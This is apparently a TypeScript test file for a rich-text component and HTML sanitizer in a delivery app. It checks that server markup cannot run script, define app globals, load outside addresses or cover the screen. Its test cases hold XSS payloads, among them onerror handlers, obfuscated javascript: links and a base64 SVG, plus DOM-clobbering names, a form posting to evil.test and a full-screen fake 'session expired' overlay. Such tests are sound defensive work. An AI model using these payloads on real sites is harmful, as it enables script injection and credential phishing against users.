import { afterEach, describe, expect, it, vi } from 'vitest';
import { cleanup, fireEvent, render, screen } from '@testing-library/preact';
import { RichText } from './RichText';
import { sanitize } from './sanitizer';
import { installPlatform, platform } from '../platform/platform';
import './testDom';
import { hasDeviceShell } from '../platform/shellGlobals';

const original = { inAppBrowser: platform.inAppBrowser, shell: platform.shell };
afterEach(() => {
  cleanup();
  installPlatform(original);
});

/** Everything in the sanitised markup that could run code or leave the allowed addresses. */
function dangers(html: string): string[] {
  const box = document.createElement('div');
  box.innerHTML = html;
  const found: string[] = [];
  for (const el of Array.from(box.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase();
    if (['script', 'iframe', 'object', 'embed', 'svg', 'style', 'form', 'base', 'meta'].includes(tag)) found.push(tag);
    for (const attr of Array.from(el.attributes)) {
      if (/^on/i.test(attr.name)) found.push(`${tag}[${attr.name}]`);
      if (['href', 'src', 'xlink:href', 'action', 'formaction', 'srcset'].includes(attr.name) && !/^(https?:|mailto:|tel:)/i.test(attr.value)) {
        found.push(`${tag}[${attr.name}=${attr.value}]`);
      }
    }
  }
  return found;
}

describe('sanitising server markup', () => {
  it.each([
    ['img onerror', '<img src="https://x.test/a.png" onerror="alert(1)">'],
    ['script', '<p>Привет</p><script>alert(1)</script>'],
    ['javascript: link', '<a href="javascript:alert(1)">жми</a>'],
    ['javascript: link hidden by spaces and case', '<a href=" JaVa\tScRiPt:alert(1)">жми</a>'],
    ['svg onload', '<svg onload="alert(1)"><circle r="5"/></svg>'],
    ['data: picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
    ['data: link', '<a href="data:text/html,<script>alert(1)</script>">жми</a>'],
    ['vbscript: link', '<a href="vbscript:msgbox(1)">жми</a>'],
    ['iframe', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['style tag restyling the app', '<style>body{display:none}</style><p>Текст</p>'],
    ['form posting away', '<form action="https://evil.test"><input name="code"><button>Ок</button></form>'],
    ['event handler on a paragraph', '<p onclick="alert(1)" onmouseover="alert(2)">Текст</p>'],
    ['srcset with a script address', '<img src="https://x.test/a.png" srcset="javascript:alert(1) 2x">'],
  ])('%s: nothing harmful survives', (_name, html) => {
    expect(dangers(sanitize(html))).toEqual([]);
  });

  it('keeps headings, paragraphs, links and pictures', () => {
    const html =
      '<h2>Доставка</h2><p>Звоните <a href="tel:+78000000000">нам</a> или <a href="https://water.test/info">читайте</a>.</p>' +
      '<ul><li>Пн–Пт</li></ul><img src="https://water.test/b.png" alt="Бутыль">';
    const box = document.createElement('div');
    box.innerHTML = sanitize(html);
    expect(Array.from(box.querySelectorAll('*')).map((e) => e.tagName.toLowerCase())).toEqual(['h2', 'p', 'a', 'a', 'ul', 'li', 'img']);
    expect(box.querySelector('img')!.getAttribute('src')).toBe('https://water.test/b.png');
  });

  it.each([undefined, null, 42, { html: '<b>x</b>' }])('draws nothing for %s', (value) => {
    expect(sanitize(value)).toBe('');
  });
});

describe('markup that reaches beyond its box', () => {
  /** What drawn markup could do to the rest of the app: globals, outside addresses, covering the screen. */
  function reach(box: Element): string[] {
    const found: string[] = [];
    for (const name of ['cordova', 'PushNotification', 'device', 'ApplePay', 'plugins', 'ymaps', 'ym']) {
      if ((window as unknown as Record<string, unknown>)[name] !== undefined) found.push('window.' + name);
    }
    for (const el of Array.from(box.querySelectorAll('*'))) {
      for (const attr of ['style', 'class', 'background', 'poster', 'popover', 'id', 'name', 'data-copy-style', 'data-copy-taps']) {
        const value = el.getAttribute(attr);
        if (value === null) continue;
        // ids and names are kept only under a prefix that no global of ours has
        if ((attr === 'id' || attr === 'name') && value.startsWith('user-content-')) continue;
        found.push(`${el.tagName.toLowerCase()}[${attr}]`);
      }
      if (['video', 'audio', 'source', 'dialog', 'picture'].includes(el.tagName.toLowerCase())) found.push(el.tagName.toLowerCase());
    }
    return found;
  }

  it.each([
    ['a picture named like the shell', '<img name="cordova" src="https://x.test/a.png">'],
    ['an id named like the push plugin', '<p id="PushNotification">Текст</p>'],
    ['a form named like the device', '<form name="device"><input name="plugins"></form>'],
    ['a link named like the maps service', '<a name="ymaps" href="https://x.test">x</a><a id="ym">y</a>'],
    ['a tracking beacon in a style', '<p style="background:url(https://evil.test/beacon)">Текст</p>'],
    ['a fixed link over the whole app', '<a href="https://evil.test" style="position:fixed;inset:0;z-index:9999">Сессия истекла, войдите снова</a>'],
    ['our own overlay class', '<div class="dialog-overlay modal-overlay">Сессия истекла</div>'],
    ['a table background', '<table background="https://evil.test/t.png"><tr><td background="https://evil.test/d.png">x</td></tr></table>'],
    ['a video poster', '<video poster="https://evil.test/p.png"><source src="https://evil.test/v.mp4"></video>'],
    ['a pop-over and a dialog', '<div popover>Войдите снова</div><dialog open>Войдите снова</dialog>'],
    // the attributes in which the saved copy of the catalogue keeps its own styles and taps
    ['a box aimed at the saved copy', '<div data-copy-style="position:fixed;inset:0;z-index:9" data-copy-taps="[]">Сессия истекла</div>'],
  ])('%s: defines no global, loads nothing, covers nothing', (_n, html) => {
    const { container } = render(<RichText html={html} />);
    expect(reach(container.querySelector('.rich-text')!)).toEqual([]);
    expect(hasDeviceShell()).toBe(false);
  });
});

describe('links in server markup', () => {
  it.each([
    { href: 'https://water.test/terms', browser: 'https://water.test/terms', system: undefined },
    { href: 'http://water.test/old', browser: 'http://water.test/old', system: undefined },
    { href: 'tel:+78005553535', browser: undefined, system: 'tel:+78005553535' },
    { href: 'mailto:help@water.test', browser: undefined, system: 'mailto:help@water.test' },
  ])('$href never opens inside the app', ({ href, browser, system }) => {
    const open = vi.fn((_url: string) => ({ close() {} }));
    const openWithSystem = vi.fn();
    installPlatform({ inAppBrowser: { open }, shell: { ...platform.shell, openWithSystem } });
    render(<RichText html={`<p>Смотрите <a href="${href}"><b>здесь</b></a></p>`} />);
    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
    screen.getByText('здесь').dispatchEvent(event);
    expect(event.defaultPrevented).toBe(true);
    expect(open.mock.calls.map((c) => c[0])).toEqual(browser ? [browser] : []);
    expect(openWithSystem.mock.calls.map((c) => c[0])).toEqual(system ? [system] : []);
  });

  it('a link whose address was removed does nothing at all', () => {
    const open = vi.fn((_url: string) => ({ close() {} }));
    installPlatform({ inAppBrowser: { open } });
    render(<RichText html={'<a href="javascript:alert(1)">жми</a>'} />);
    const link = screen.getByText('жми');
    expect(link.getAttribute('href')).toBeNull();
    fireEvent.click(link);
    expect(open).not.toHaveBeenCalled();
  });
});
